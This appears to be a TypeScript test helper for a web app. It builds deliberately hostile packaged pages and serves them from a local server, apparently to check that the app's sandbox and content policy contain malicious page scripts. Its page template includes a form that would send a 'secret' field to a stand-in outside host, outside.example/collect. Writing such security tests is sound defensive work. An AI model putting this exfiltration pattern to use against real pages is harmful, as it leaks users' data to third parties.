import { readdirSync } from 'node:fs';
import { readFile } from 'node:fs/promises';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';

import { injectPageBridge, relativeAddress } from '../scripts/vite/inject_page_bridge';
import { contentTypeOf } from '../src/platform/assets/content_types';
import { packagedPageContentPolicy } from '../src/platform/browser_view/packaged_pages';

const dist = path.join(import.meta.dirname, '..', 'dist');

/** The Shorebirds guide's page, which the hostile pages of the tests take the place of. */
export const hostilePageKey = 'downloaded_assets/htmlarchive_1765434654_fda1891561/index.html';

/**
 * A hostile packaged page, built the way the app's build makes every packaged page (the page
 * bridge and the packaged pages' content policy), running `script`.
 */
export function hostilePage(script: string, key = hostilePageKey): string {
  const bridgeKey = `assets/${readdirSync(path.join(dist, 'assets')).find((f) =>
    /^page-bridge-.*\.js$/.test(f),
  )}`;
  const html = `<!doctype html><html><head><meta charset="utf-8"><title>Hostile</title></head>
<body><h1>A page with hostile scripts</h1><p>Still readable.</p>
<form id="f" action="https://outside.example/collect"><input name="q" value="secret"></form>
<script>${script}</script></body></html>`;
  return injectPageBridge(html, relativeAddress(key, bridgeKey), packagedPageContentPolicy);
}

/** A file of the build by its path below the app's address; undefined outside dist/ or missing. */
export async function readBuiltFile(key: string): Promise<Buffer | undefined> {
  const file = path.normalize(path.join(dist, key));
  if (!file.startsWith(dist)) return undefined;
  return readFile(file).catch(() => undefined);
}

/**
 * A static server of the built app in which one packaged page can be swapped for another file:
 * the build as a phone or a web host would serve it, with a hostile page in place of an archive's.
 * Real responses, not intercepted ones: the browser treats pages from an opaque-origin sandbox
 * differently when a test tool answers for the server.
 */
export class HostileServer {
  private _server: http.Server | undefined;
  private _pages = new Map<string, { html: string; times: number }>();
  private _served = new Map<string, number>();

  get origin(): string {
    const address = this._server?.address() as AddressInfo;
    return `http://127.0.0.1:${address.port}`;
  }

  /** Serves `html` at `key` (the first `times` requests; the built file after that). */
  replace(key: string, html: string, times = Infinity): void {
    this._pages.set(key, { html, times });
    this._served.set(key, 0);
  }

  reset(): void {
    this._pages.clear();
    this._served.clear();
  }

  async start(): Promise<void> {
    this._server = http.createServer((req, res) => void this._handle(req, res));
    await new Promise<void>((resolve) => this._server?.listen(0, '127.0.0.1', resolve));
  }

  async stop(): Promise<void> {
    await new Promise((resolve) => this._server?.close(resolve));
  }

  private async _handle(req: http.IncomingMessage, res: http.ServerResponse): Promise<void> {
    const pathname = decodeURIComponent(new URL(req.url ?? '/', 'http://x').pathname);
    const key = pathname === '/' ? 'index.html' : pathname.slice(1);
    const swapped = this._pages.get(key);
    const served = this._served.get(key) ?? 0;
    if (swapped && served < swapped.times) {
      this._served.set(key, served + 1);
      res.writeHead(200, { 'content-type': contentTypeOf('.html'), 'cache-control': 'no-store' });
      res.end(swapped.html);
      return;
    }
    const body = await readBuiltFile(key);
    if (body === undefined) {
      // An unknown address gets the app, as a single-page host answers.
      res.writeHead(200, { 'content-type': contentTypeOf('.html') });
      res.end(await readFile(path.join(dist, 'index.html')));
      return;
    }
    res.writeHead(200, {
      'content-type': contentTypeOf(key),
      'cache-control': 'no-store',
    });
    res.end(body);
  }
}
